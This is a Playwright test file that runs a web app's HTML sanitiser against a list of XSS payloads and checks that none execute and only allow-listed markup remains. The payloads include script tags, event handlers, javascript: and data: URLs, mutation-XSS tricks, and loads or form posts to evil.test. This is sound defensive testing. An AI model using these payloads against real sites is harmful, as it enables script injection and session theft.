// Hostile server HTML through the one sanitiser, in a real browser: each text is shown as an
// article body, and nothing of it may run, load, submit or cover the page.
import type { Page } from '@playwright/test';
import { failOnPageErrors, onApp } from '../support/app';
import { test, expect } from '../support/sandbox';
import { installDouble } from '../support/double';

// Puts markup straight into the store of the running app, lets the article screen render it, and
// reads the resulting elements back from the DOM. Both tests make this round trip through shown:
// the first holds each result against allow lists and then looks for traces of script that ran,
// the second compares exact HTML for texts that must survive. The article screen has to be open
// before shown is called, as shown gives it a single frame to render. Traces are a flag on the
// window or a dialog, and both are read after the last text has been shown.
failOnPageErrors(test);

/**
 * The texts share one flag, so a single read at the end covers them; those inside frames set it on
 * parent instead. The string has no blanks, quotes or angle brackets, so it fits quoted and
 * unquoted attributes alike.
 */
const RUN = 'window.__pwned=1';

/** Texts that try to run script, load something, post a form or escape the article. */
const HOSTILE: [name: string, html: string][] = [
  ['script tag', `<script>${RUN}</script>`],
  ['script in upper case', `<SCRIPT>${RUN}</SCRIPT>`],
  ['image error handler', `<img src=x onerror="${RUN}">`],
  ['handler without quotes', `<img src=x onerror=${RUN}>`],
  ['svg load handler', `<svg onload="${RUN}"><circle r="4"/></svg>`],
  ['script inside svg', `<svg><script>${RUN}</script></svg>`],
  ['svg link', `<svg><a xlink:href="javascript:${RUN}"><text y="20">x</text></a></svg>`],
  ['math and style mutation', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`],
  ['noscript mutation', `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`],
  ['comment mutation', `<!--><img src=x onerror=${RUN}>-->`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`],
  ['iframe javascript', `<iframe src="javascript:parent.__pwned=1"></iframe>`],
  ['object and embed', `<object data="javascript:${RUN}"></object><embed src="javascript:${RUN}">`],
  ['javascript link', `<a href="javascript:${RUN}">x</a>`],
  ['javascript link, mixed case', `<a href="JaVaScRiPt:${RUN}">x</a>`],
  ['javascript link, entity', `<a href="&#106;avascript:${RUN}">x</a>`],
  ['javascript link, leading blank', `<a href=" javascript:${RUN}">x</a>`],
  ['javascript link, tab inside', `<a href="java\tscript:${RUN}">x</a>`],
  ['vbscript link', `<a href="vbscript:msgbox(1)">x</a>`],
  ['data link', `<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0xPC9zY3JpcHQ+">x</a>`],
  ['data page as picture', `<img src="data:text/html,<script>parent.__pwned=1</script>">`],
  ['javascript picture', `<img src="javascript:${RUN}">`],
  ['picture set', `<img src="https://ok.test/a.png" srcset="javascript:${RUN} 1x">`],
  ['form', `<form action="https://evil.test/"><input name="pwd"><button formaction="javascript:${RUN}">go</button></form>`],
  ['focus handler', `<input autofocus onfocus="${RUN}">`],
  ['details toggle', `<details open ontoggle="${RUN}"><summary>s</summary></details>`],
  ['media error', `<video><source onerror="${RUN}"></video><audio src=x onerror="${RUN}"></audio>`],
  ['body load', `<body onload="${RUN}">b</body>`],
  ['template', `<template><script>${RUN}</script></template>`],
  ['meta refresh and base', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}"><base href="https://evil.test/">`],
  ['style sheet', `<style>body{display:none}</style><link rel="stylesheet" href="https://evil.test/x.css">`],
  ['fixed overlay', `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">cover</div>`],
  ['absolute link overlay', `<a href="https://ok.test/" style="position:absolute;inset:0">cover</a>`],
  ['style loads', `<p style="background:url(https://evil.test/t.png);background-image:url(x)">p</p>`],
  ['style expression', `<p style="width:expression(alert(1));color:red">p</p>`],
  ['style behaviour', `<p style="behavior:url(x.htc);-moz-binding:url(x.xml#x)">p</p>`],
  ['style escapes', `<p style="color:\\72\\65\\64;font-family:'x</style><script>${RUN}</script>'">p</p>`],
  ['handler on a kept link', `<a href="https://ok.test/" onclick="${RUN}" target="_top">ok</a>`],
  ['marquee', `<marquee onstart="${RUN}">m</marquee>`],
];

/**
 * Lists what may remain rather than what must go, so an element that no one thought of counts as a
 * hole too. Names are in lower case because shown lowers the ones it reads.
 */
const ALLOWED_TAGS = new Set(
  'p br hr span div b strong i em u s strike del ins sub sup small big mark font blockquote pre code q cite abbr h1 h2 h3 h4 h5 h6 ul ol li dl dt dd table caption colgroup col thead tbody tfoot tr th td img figure figcaption a'.split(' '),
);
/**
 * Applies to any element; href, src and style are checked by value as well. rel is here because
 * kept links are given one. In "handler on a kept link" the href may stay, while onclick and
 * target would each be reported.
 */
const ALLOWED_ATTRS = new Set(['href', 'src', 'alt', 'title', 'width', 'height', 'colspan', 'rowspan', 'align', 'valign', 'color', 'size', 'style', 'rel']);

/** Shows `html` as the body of the article on screen and returns what the page holds. */
async function shown(page: Page, html: string): Promise<{ html: string; tags: string[]; attrs: [string, string][] }> {
  // The function runs inside the page, where this file's variables do not exist, so the html is
  // handed over as an argument and arrives as content.
  return onApp(page, async (app, content) => {
    app.$store.commit('news/BANG_COUNT', { id: 1, column_id: 100, a_title: '', a_content: content });
    // The screen renders after the commit, not during it. Without this frame the body would still
    // hold the text shown before, and a result would be judged under the wrong name.
    await new Promise((r) => requestAnimationFrame(() => r(null)));
    const body = document.querySelector('.article__body')!;
    // Takes descendants at any depth but not the body element itself, whose own class attribute
    // would otherwise be reported as not allowed.
    const elements = [...body.querySelectorAll('*')];
    return {
      html: body.innerHTML,
      tags: elements.map((e) => e.tagName.toLowerCase()),
      attrs: elements.flatMap((e) => [...e.attributes].map((a) => [a.name.toLowerCase(), a.value] as [string, string])),
    };
  }, html);
}

test('nothing of a hostile text runs, loads, submits or covers the page', async ({ page }) => {
  // Reading the hostile texts is enough for the page's policy to refuse what they carry; the
  // policy's refusals are a second guard here, not what this test checks.
  for (const refused of ['Executing inline event handler', 'Applying inline style', "Setting the document's base URI"]) {
    test.info().annotations.push({ type: 'policy-refuses', description: refused });
  }
  const dialogs: string[] = [];
  // With a listener in place a dialog must be answered, or the page stays blocked and the next
  // evaluate hangs. Dismissing it keeps the loop going, and the recorded message fails the test at
  // the end.
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await installDouble(page);
  await page.goto('/#/newdetail');
  await expect(page.locator('.article-screen')).toBeVisible();
  // An article without content makes the body element appear before the loop starts, and the count
  // below waits for it.
  await onApp(page, (app) => app.$store.commit('news/BANG_COUNT', { id: 1, column_id: 100, a_title: '' }));
  await expect(page.locator('.article__body')).toHaveCount(1);

  // Holes are collected instead of failing at the first one, so one run names each text that got
  // through, with its input and its output.
  const holes: string[] = [];
  for (const [name, html] of HOSTILE) {
    const out = await shown(page, html);
    // Two filters go by name and three by value. For "picture set" the https src passes, but a
    // remaining srcset gives "attribute srcset". For "data page as picture" src is an allowed
    // name, yet data:text/html fails because data: addresses must begin with data:image/. A
    // relative href counts as a hole too. Any backslash in a style does as well, since a CSS
    // escape can spell a forbidden word without containing it.
    const bad = [
      ...out.tags.filter((t) => !ALLOWED_TAGS.has(t)).map((t) => `tag ${t}`),
      ...out.attrs.filter(([a]) => !ALLOWED_ATTRS.has(a)).map(([a]) => `attribute ${a}`),
      ...out.attrs.filter(([a, v]) => a === 'href' && !/^(https?:\/\/|mailto:|tel:)/i.test(v)).map(([, v]) => `href ${v}`),
      ...out.attrs.filter(([a, v]) => a === 'src' && !/^(https?:\/\/|data:image\/)/i.test(v)).map(([, v]) => `src ${v}`),
      ...out.attrs.filter(([a, v]) => a === 'style' && /position|url\(|expression|behavior|binding|\\|z-index|inset/i.test(v)).map(([, v]) => `style ${v}`),
    ];
    if (bad.length > 0) holes.push(`${name}: ${html} → ${out.html} (${bad.join(', ')})`);
  }
  // Handlers that slipped through would fire on load, error or focus by now.
  await page.evaluate(() => new Promise((r) => setTimeout(r, 300)));
  expect(holes).toEqual([]);
  // Has to come after the pause, because load and error handlers fire some time after the markup
  // is inserted.
  expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
  expect(dialogs).toEqual([]);
});

test('what is safe stays: formatting, tables, pictures, web, mail and phone links, text styles', async ({ page }) => {
  await installDouble(page);
  await page.goto('/#/newdetail');
  await expect(page.locator('.article-screen')).toBeVisible();
  // The expected side is what the browser writes back from its DOM, not a copy of the input: a
  // table gains its tbody, a link gains rel, and style text is respaced. In the styled paragraph
  // position:fixed is dropped while the declarations on either side of it stay. In the last case
  // the script goes together with its text, so x() is not left behind as words.
  const cases: [html: string, expected: string][] = [
    ['<h3>标题</h3><p><b>粗</b><i>斜</i></p>', '<h3>标题</h3><p><b>粗</b><i>斜</i></p>'],
    ['<table><tr><td>格</td></tr></table>', '<table><tbody><tr><td>格</td></tr></tbody></table>'],
    ['<img src="https://ok.test/a.png" alt="图">', '<img src="https://ok.test/a.png" alt="图">'],
    ['<table><tr><td colspan="2" rowspan="1" align="center" valign="top">格</td></tr></table>', '<table><tbody><tr><td colspan="2" rowspan="1" align="center" valign="top">格</td></tr></tbody></table>'],
    ['<img src="https://ok.test/a.png" width="100" height="50"><font color="red" size="3">f</font>', '<img src="https://ok.test/a.png" width="100" height="50"><font color="red" size="3">f</font>'],
    ['<a href="https://ok.test/">网</a>', '<a href="https://ok.test/" rel="noopener noreferrer">网</a>'],
    ['<a href="mailto:s@ok.test">信</a><a href="tel:4008001234">电</a>', '<a href="mailto:s@ok.test" rel="noopener noreferrer">信</a><a href="tel:4008001234" rel="noopener noreferrer">电</a>'],
    ['<p style="color:red;position:fixed;text-align:center">字</p>', '<p style="color: red; text-align: center">字</p>'],
    ['<p>前<script>x()</script>后</p>', '<p>前后</p>'],
  ];
  const out: string[] = [];
  // One at a time, because each text replaces the one before in the same article body; run in
  // parallel they would read each other's results.
  for (const [html] of cases) out.push((await shown(page, html)).html);
  expect(out).toEqual(cases.map(([, expected]) => expected));
});
